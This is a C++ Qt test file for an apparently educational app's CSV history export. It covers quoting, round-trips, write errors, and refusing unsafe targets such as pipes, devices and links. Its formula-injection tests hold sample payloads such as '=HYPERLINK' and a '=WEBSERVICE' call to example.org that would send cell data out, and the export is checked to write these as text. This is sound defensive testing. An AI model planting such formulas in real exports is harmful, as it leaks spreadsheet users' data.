// SPDX-License-Identifier: GPL-3.0-or-later
// The history as CSV: read back with a strict RFC 4180 reader, every field comes back as it
// was written, also with commas, quotes, line breaks and letters beyond ASCII in it; the
// columns say what a teacher reads; a failing device is reported; a value a spreadsheet would
// compute is written as text; the export writes only a regular file or a new name.
#include "progress/CsvExport.h"
#include "progress/ProgressNames.h"
#include "progress/ProgressPage.h"
#include "record/AnswerRecord.h"
#include "record/HistoryCsv.h"
#include "record/HistoryDatabase.h"
#include "record/ScoreFolder.h"

#include "TestSupport.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QtTest>

#include <cerrno>
#include <sys/stat.h>

namespace {
// RFC 4180: records end in CRLF, fields are split by commas, a quoted field may hold commas,
// CR, LF and doubled quotes. Anything else (a bare quote inside an unquoted field, text after
// a closing quote, a lone CR or LF between records) fails the parse.
bool parseCsv(const QString &text, QVector<QStringList> *records) {
    QStringList record;
    QString field;
    int i = 0;
    const int n = text.size();
    while (i < n) {
        if (text.at(i) == QLatin1Char('"')) {
            ++i;
            for (;;) {
                if (i >= n)
                    return false;
                if (text.at(i) == QLatin1Char('"')) {
                    if (i + 1 < n && text.at(i + 1) == QLatin1Char('"')) {
                        field += QLatin1Char('"');
                        i += 2;
                        continue;
                    }
                    ++i;
                    break;
                }
                field += text.at(i++);
            }
        } else {
            while (i < n && text.at(i) != QLatin1Char(',') && text.at(i) != QLatin1Char('\r')) {
                if (text.at(i) == QLatin1Char('"') || text.at(i) == QLatin1Char('\n'))
                    return false;
                field += text.at(i++);
            }
        }
        record.append(field);
        field.clear();
        if (i < n && text.at(i) == QLatin1Char(',')) {
            ++i;
            if (i == n)
                return false;
            continue;
        }
        if (text.mid(i, 2) != QLatin1String("\r\n"))
            return false;
        i += 2;
        records->append(record);
        record.clear();
    }
    return record.isEmpty();
}

AnswerRecord answer(const QString &at, int difficulty, const QString &equation,
                    SolveStrategy::SolveType type, MistakeType mistake, bool first, double seconds,
                    bool hint) {
    AnswerRecord a;
    a.answeredAt = QDateTime::fromString(at, Qt::ISODateWithMs);
    a.difficulty = difficulty;
    a.equation = equation;
    a.solveType = type;
    a.mistake = mistake;
    a.firstAnswer = first;
    a.seconds = seconds;
    a.hintOpened = hint;
    return a;
}

// A device whose writes fail, as on a full disk.
class FullDevice : public QIODevice {
public:
    FullDevice() { open(QIODevice::WriteOnly); }

protected:
    qint64 readData(char *, qint64) override { return -1; }
    qint64 writeData(const char *, qint64) override {
        setErrorString(QStringLiteral("No space left on device"));
        return -1;
    }
};
} // namespace

class TestHistoryCsv : public QObject {
    Q_OBJECT
private slots:
    void fieldsQuotedOnlyWhereTheyMustBe_data();
    void fieldsQuotedOnlyWhereTheyMustBe();
    void historyRoundTrip();
    void noHistoryGivesTheHeaderAlone();
    void failedWriteIsReported();
    void formulaSignsAreWrittenAsText_data();
    void formulaSignsAreWrittenAsText();
    void typedFormulaInTheHistoryIsText();
    void exportWritesOnlyWhereAFileBelongs_data();
    void exportWritesOnlyWhereAFileBelongs();
    void commonReasonsInTheLearnersWords_data();
    void commonReasonsInTheLearnersWords();
    void suggestedNameCarriesTheDay();
};

void TestHistoryCsv::fieldsQuotedOnlyWhereTheyMustBe_data() {
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "a + b = c"
                           << "a + b = c";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("comma") << "a, b"
                           << "\"a, b\"";
    QTest::newRow("quote") << "say \"x\""
                           << "\"say \"\"x\"\"\"";
    QTest::newRow("LF") << "one\ntwo"
                        << "\"one\ntwo\"";
    QTest::newRow("CR") << "one\rtwo"
                        << "\"one\rtwo\"";
    QTest::newRow("non-ASCII") << "√(a) · b²"
                               << "√(a) · b²";
}

void TestHistoryCsv::fieldsQuotedOnlyWhereTheyMustBe() {
    QFETCH(QString, value);
    QFETCH(QString, field);
    QCOMPARE(HistoryCsv::field(value), field);
}

void TestHistoryCsv::historyRoundTrip() {
    ScopedWorkingDir dir;
    ScoreFolder folder;
    HistoryDatabase history(folder);
    using Type = SolveStrategy::SolveType;
    // Equations no real step has, but any text the file may hold must survive.
    QList<AnswerRecord> answers{
        answer("2026-12-30T08:15:00.250Z", 0, "a + b = c · d", Type::ADD,
               MistakeType::UNDEFINED_MISTAKE, true, 3.5, false),
        answer("2026-12-30T08:15:09.000Z", 2, "x, y = \"z\"", Type::DIV, MistakeType::DIV_INVERSE,
               true, 12.125, true),
        answer("2026-12-31T23:59:59.999Z", 3, "√(ä + ß) = ø²\r\nnext line\nand \"one\"", Type::SQT,
               MistakeType::SUB_IN_DIV_DISTRIBUTIVE_LAW, false, 0.001, false),
        answer("2026-12-31T10:00:00.000Z", 1, "a \u0095 b = c", Type::MUL,
               MistakeType::MUL_CROSSCHANGE_OPERATOR, true, 1, false),
        // A written line wrong in a way no kind describes is stored below zero.
        answer("2026-12-31T10:00:05.000Z", 1, "a + b = c", Type::ADD, static_cast<MistakeType>(-1),
               true, 2, false),
    };
    answers[1].way = AnswerRecord::Way::Written;
    answers[1].line = QStringLiteral("x = y/z, \"typed\"");
    answers[3].line = QStringLiteral("a = c : b \u0095 1");
    answers[4].way = AnswerRecord::Way::Written;
    answers[4].line = QStringLiteral("a = 2c");
    for (const AnswerRecord &a : answers)
        QVERIFY(history.record(a));

    QBuffer buffer;
    QVERIFY(buffer.open(QIODevice::WriteOnly));
    QString error;
    QVERIFY2(HistoryCsv::write(history.database(), buffer, &error), qPrintable(error));
    const QByteArray bytes = buffer.data();
    QVERIFY(!bytes.startsWith("\xEF\xBB\xBF"));
    QCOMPARE(QString::fromUtf8(bytes).toUtf8(), bytes);

    QVector<QStringList> records;
    QVERIFY2(parseCsv(QString::fromUtf8(bytes), &records), bytes.constData());
    const QVector<QStringList> expected{
        HistoryCsv::header(),
        {"2026-12-30T08:15:00.250Z", "Easy", "a + b = c · d", "addition", "none", "yes", "3.500",
         "no", "chosen", "", ""},
        {"2026-12-30T08:15:09.000Z", "Hard", "x, y = \"z\"", "division", "DIV_INVERSE", "yes",
         "12.125", "yes", "written", "x = y/z, \"typed\"", ""},
        {"2026-12-31T23:59:59.999Z", "Expert", "√(ä + ß) = ø²\r\nnext line\nand \"one\"",
         "square root", "SUB_IN_DIV_DISTRIBUTIVE_LAW", "no", "0.001", "no", "chosen", "", ""},
        // The formula font's multiplication sign becomes the dot a spreadsheet shows.
        {"2026-12-31T10:00:00.000Z", "Medium", "a · b = c", "multiplication",
         "MUL_CROSSCHANGE_OPERATOR", "yes", "1.000", "no", "chosen", "a = c : b · 1", ""},
        {"2026-12-31T10:00:05.000Z", "Medium", "a + b = c", "addition", "unknown", "yes", "2.000",
         "no", "written", "a = 2c", ""},
    };
    QCOMPARE(records.size(), expected.size());
    for (int i = 0; i < expected.size(); ++i)
        QCOMPARE(records.at(i), expected.at(i));
    QCOMPARE(records.first(), QStringList({"time (UTC)", "difficulty", "equation", "operation",
                                           "mistake", "first answer", "seconds", "hint opened",
                                           "way", "line", "mistake in words"}));

    // The page's export writes the same records to the file the learner chose, with the
    // mistakes also named in the learner's words in the last column.
    ProgressPage page(&history);
    const QString path = dir.filePath("for the teacher, ä.csv");
    QVERIFY(page.exportCsv(QUrl::fromLocalFile(path)));
    QVERIFY(page.exportProblem().isEmpty());
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QVector<QStringList> exported;
    QVERIFY(parseCsv(QString::fromUtf8(file.readAll()), &exported));
    QCOMPARE(exported.size(), expected.size());
    QCOMPARE(exported.first(), expected.first());
    for (int i = 1; i < expected.size(); ++i) {
        const MistakeType kind = answers.at(i - 1).mistake;
        QStringList row = expected.at(i);
        row.last() =
            kind == MistakeType::UNDEFINED_MISTAKE ? QString() : ProgressNames::mistake(kind);
        QCOMPARE(exported.at(i), row);
    }
    QVERIFY(!exported.at(2).last().isEmpty());
    QVERIFY(exported.at(2).last() != exported.at(2).at(4));
    QCOMPARE(page.displayName(QUrl::fromLocalFile(path)), QStringLiteral("for the teacher, ä.csv"));
}

void TestHistoryCsv::formulaSignsAreWrittenAsText_data() {
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("field");
    QTest::newRow("equals") << "=1+1"
                            << "'=1+1";
    QTest::newRow("plus") << "+a = b"
                          << "'+a = b";
    QTest::newRow("minus") << "-a = b"
                           << "'-a = b";
    QTest::newRow("at") << "@SUM(A1:A9)"
                        << "'@SUM(A1:A9)";
    QTest::newRow("tab") << "\t=1"
                         << "'\t=1";
    QTest::newRow("CR") << "\r=1"
                        << "\"'\r=1\"";
    QTest::newRow("quoted after the apostrophe") << "=HYPERLINK(\"x\",1)"
                                                 << "\"'=HYPERLINK(\"\"x\"\",1)\"";
    QTest::newRow("sign inside") << "a = -b + c"
                                 << "a = -b + c";
    QTest::newRow("minus sign of the formula") << "\u2212a = b"
                                               << "\u2212a = b";
    QTest::newRow("empty") << ""
                           << "";
}

void TestHistoryCsv::formulaSignsAreWrittenAsText() {
    QFETCH(QString, value);
    QFETCH(QString, field);
    QCOMPARE(HistoryCsv::record({value, QStringLiteral("x")}), field + QStringLiteral(",x\r\n"));
}

void TestHistoryCsv::typedFormulaInTheHistoryIsText() {
    ScopedWorkingDir dir;
    ScoreFolder folder;
    HistoryDatabase history(folder);
    AnswerRecord typed =
        answer("2026-12-30T08:15:00.250Z", 0, "a + b = c", SolveStrategy::SolveType::ADD,
               MistakeType::UNDEFINED_MISTAKE, true, 1, false);
    typed.way = AnswerRecord::Way::Written;
    typed.line = QStringLiteral("=WEBSERVICE(\"http://example.org/\"&A1)");
    QVERIFY(history.record(typed));
    QBuffer buffer;
    QVERIFY(buffer.open(QIODevice::WriteOnly));
    QVERIFY(HistoryCsv::write(history.database(), buffer));
    QVector<QStringList> records;
    QVERIFY(parseCsv(QString::fromUtf8(buffer.data()), &records));
    QCOMPARE(records.size(), 2);
    QCOMPARE(records.at(1).at(9), QStringLiteral("'=WEBSERVICE(\"http://example.org/\"&A1)"));
}

namespace {
enum class Entry { None, File, Folder, Fifo, Device, LinkToFile, DanglingLink, ReadOnlyFolder };

// Makes `kind` under `path`; false when this system does not let the test make it.
bool makeEntry(Entry kind, const QString &path, const QString &linked) {
    const QByteArray name = QFile::encodeName(path);
    switch (kind) {
    case Entry::None:
        return true;
    case Entry::File:
        writeFile(path, "old\n");
        return true;
    case Entry::Folder:
        return QDir().mkdir(path);
    case Entry::Fifo:
        return ::mkfifo(name.constData(), 0644) == 0;
    case Entry::Device: {
        // A copy of /dev/full: writing to it fails, replacing it destroys the node.
        struct stat full {};
        return ::stat("/dev/full", &full) == 0 &&
               ::mknod(name.constData(), S_IFCHR | 0666, full.st_rdev) == 0;
    }
    case Entry::LinkToFile:
        writeFile(linked, "the real file\n");
        return QFile::link(linked, path);
    case Entry::DanglingLink:
        return QFile::link(linked, path);
    case Entry::ReadOnlyFolder:
        return true;
    }
    return false;
}

mode_t typeOf(const QString &path) {
    struct stat status {};
    return ::lstat(QFile::encodeName(path).constData(), &status) == 0 ? (status.st_mode & S_IFMT)
                                                                      : 0;
}
} // namespace

void TestHistoryCsv::exportWritesOnlyWhereAFileBelongs_data() {
    QTest::addColumn<int>("entry");
    QTest::addColumn<QString>("chosen");  // the name given to the export
    QTest::addColumn<QString>("written"); // the file that holds the CSV, empty when refused
    QTest::addColumn<QString>("problem"); // part of the message when refused
    QTest::newRow("new name") << int(Entry::None) << "out.csv"
                              << "out.csv" << QString();
    QTest::newRow("no extension") << int(Entry::None) << "out"
                                  << "out.csv" << QString();
    QTest::newRow("existing file") << int(Entry::File) << "out.csv"
                                   << "out.csv" << QString();
    QTest::newRow("folder") << int(Entry::Folder) << "out.csv" << QString() << "is a folder";
    QTest::newRow("FIFO") << int(Entry::Fifo) << "out.csv" << QString() << "is a pipe";
    QTest::newRow("device") << int(Entry::Device) << "out.csv" << QString() << "is a device";
    QTest::newRow("link to a file") << int(Entry::LinkToFile) << "out.csv"
                                    << "real.csv" << QString();
    QTest::newRow("dangling link") << int(Entry::DanglingLink) << "out.csv"
                                   << "real.csv" << QString();
    QTest::newRow("missing folder")
        << int(Entry::None) << "missing/out.csv" << QString() << "does not exist";
    QTest::newRow("read-only folder")
        << int(Entry::ReadOnlyFolder) << "locked/out.csv" << QString() << "not allowed to write";
}

void TestHistoryCsv::exportWritesOnlyWhereAFileBelongs() {
    QFETCH(int, entry);
    QFETCH(QString, chosen);
    QFETCH(QString, written);
    QFETCH(QString, problem);
    const Entry kind = static_cast<Entry>(entry);
    ScopedWorkingDir dir;
    ScoreFolder folder;
    HistoryDatabase history(folder);
    QVERIFY(
        history.record(answer("2026-12-30T08:15:00.250Z", 0, "a = b", SolveStrategy::SolveType::ADD,
                              MistakeType::UNDEFINED_MISTAKE, true, 1, false)));
    const QString path = dir.filePath(chosen);
    const QString real = dir.filePath(QStringLiteral("real.csv"));
    if (!makeEntry(kind, path, real)) {
        QSKIP("this system does not let the test make the entry (a device needs root)");
    }
    const mode_t before = typeOf(path);
    ProgressPage page(&history);
    const QUrl url = QUrl::fromLocalFile(path);

    if (kind == Entry::ReadOnlyFolder) {
        // Root writes anywhere: the learner's export runs as "nobody" then.
        QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner |
                                                      QFile::ExeOwner | QFile::ReadOther |
                                                      QFile::ExeOther));
        QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("locked")));
        QVERIFY(QFile::setPermissions(dir.filePath("locked"), QFile::ReadOwner | QFile::ExeOwner |
                                                                  QFile::ReadOther |
                                                                  QFile::ExeOther));
        const int result = asLearner([&] {
            const bool ok = page.exportCsv(url);
            return ok ? 1 : page.exportProblem().contains(problem) ? 0 : 2;
        });
        QCOMPARE(result, 0);
        QVERIFY(!QFile::exists(path));
        return;
    }

    const QVariantMap target = page.exportTarget(url);
    const bool ok = page.exportCsv(url);
    if (written.isEmpty()) {
        QVERIFY(!ok);
        QVERIFY2(page.exportProblem().contains(problem), qPrintable(page.exportProblem()));
        QCOMPARE(target.value("problem").toString(), page.exportProblem());
        // The entry is untouched: still what it was, and no file was left beside it.
        QCOMPARE(typeOf(path), before);
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files).filter(".csv"), QStringList());
        return;
    }
    QVERIFY2(ok, qPrintable(page.exportProblem()));
    QVERIFY(target.value("problem").toString().isEmpty());
    QFile file(dir.filePath(written));
    QVERIFY(file.open(QIODevice::ReadOnly));
    QVERIFY(file.readAll().startsWith(HistoryCsv::record(HistoryCsv::header()).toUtf8()));
    QCOMPARE(
        page.displayName(url),
        QFileInfo(dir.filePath(chosen.endsWith(".csv") ? chosen : chosen + ".csv")).fileName());
    if (kind == Entry::LinkToFile || kind == Entry::DanglingLink) {
        // The question before the export names the file that is really written, and the
        // link stays a link to it.
        QCOMPARE(target.value("linkLeadsTo").toString(), QFileInfo(real).absoluteFilePath());
        QCOMPARE(target.value("replacesExisting").toBool(), kind == Entry::LinkToFile);
        QCOMPARE(typeOf(path), mode_t(S_IFLNK));
    } else {
        QVERIFY(target.value("linkLeadsTo").toString().isEmpty());
        QCOMPARE(target.value("replacesExisting").toBool(), kind == Entry::File);
    }
}

void TestHistoryCsv::commonReasonsInTheLearnersWords_data() {
    QTest::addColumn<int>("code");
    QTest::addColumn<QString>("words");
    QTest::newRow("missing folder") << int(ENOENT) << "does not exist";
    QTest::newRow("read-only disk") << int(EROFS) << "can only be read";
    QTest::newRow("full disk") << int(ENOSPC) << "is full";
    QTest::newRow("quota") << int(EDQUOT) << "is full";
    QTest::newRow("permission") << int(EACCES) << "not allowed";
}

void TestHistoryCsv::commonReasonsInTheLearnersWords() {
    QFETCH(int, code);
    QFETCH(QString, words);
    // As the toolkit words a failed save: a text around the system's.
    const QString system = QStringLiteral("Error while writing: ") + qt_error_string(code);
    const QString told = CsvExport::reason(system, QStringLiteral("/tmp/box/out.csv"));
    QVERIFY2(told.contains(words), qPrintable(told));
    QVERIFY2(told.contains(QStringLiteral("/tmp/box")), qPrintable(told));
    QVERIFY(!told.contains(qt_error_string(code)));
    // Any other reason stays the system's.
    const QString other = qt_error_string(EIO);
    QCOMPARE(CsvExport::reason(other, QStringLiteral("/tmp/box/out.csv")), other);
}

void TestHistoryCsv::noHistoryGivesTheHeaderAlone() {
    ScopedWorkingDir dir;
    ScoreFolder folder;
    HistoryDatabase history(folder);
    ProgressPage page(&history);
    const QString path = dir.filePath("empty.csv");
    QVERIFY(page.exportCsv(QUrl::fromLocalFile(path)));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), HistoryCsv::record(HistoryCsv::header()).toUtf8());
    // Exporting reads, and makes no history.
    QVERIFY(!QFile::exists(dir.filePath("pelomar-history.sqlite")));
}

void TestHistoryCsv::failedWriteIsReported() {
    ScopedWorkingDir dir;
    ScoreFolder folder;
    HistoryDatabase history(folder);
    QVERIFY(
        history.record(answer("2026-12-30T08:15:00.250Z", 0, "a = b", SolveStrategy::SolveType::ADD,
                              MistakeType::UNDEFINED_MISTAKE, true, 1, false)));
    FullDevice full;
    QString error;
    QVERIFY(!HistoryCsv::write(history.database(), full, &error));
    QCOMPARE(error, QStringLiteral("No space left on device"));

    // A file that cannot be made is reported, and nothing is left behind under its name.
    ProgressPage page(&history);
    const QString path = dir.filePath("missing folder/history.csv");
    QVERIFY(!page.exportCsv(QUrl::fromLocalFile(path)));
    QVERIFY(!page.exportProblem().isEmpty());
    QVERIFY(!QFile::exists(path));
    QVERIFY(!page.exportCsv(QUrl()));
    QVERIFY(!page.exportProblem().isEmpty());
}

void TestHistoryCsv::suggestedNameCarriesTheDay() {
    ProgressPage page(nullptr);
    page.setNow(QDateTime(QDate(2026, 12, 31), QTime(23, 30)));
    QCOMPARE(page.suggestedExportName(), QStringLiteral("pelomar-history-2026-12-31.csv"));
    page.setNow(QDateTime(QDate(2027, 1, 2), QTime(0, 5)));
    QCOMPARE(page.suggestedExportName(), QStringLiteral("pelomar-history-2027-01-02.csv"));
}

QTEST_GUILESS_MAIN(TestHistoryCsv)
#include "tst_historycsv.moc"
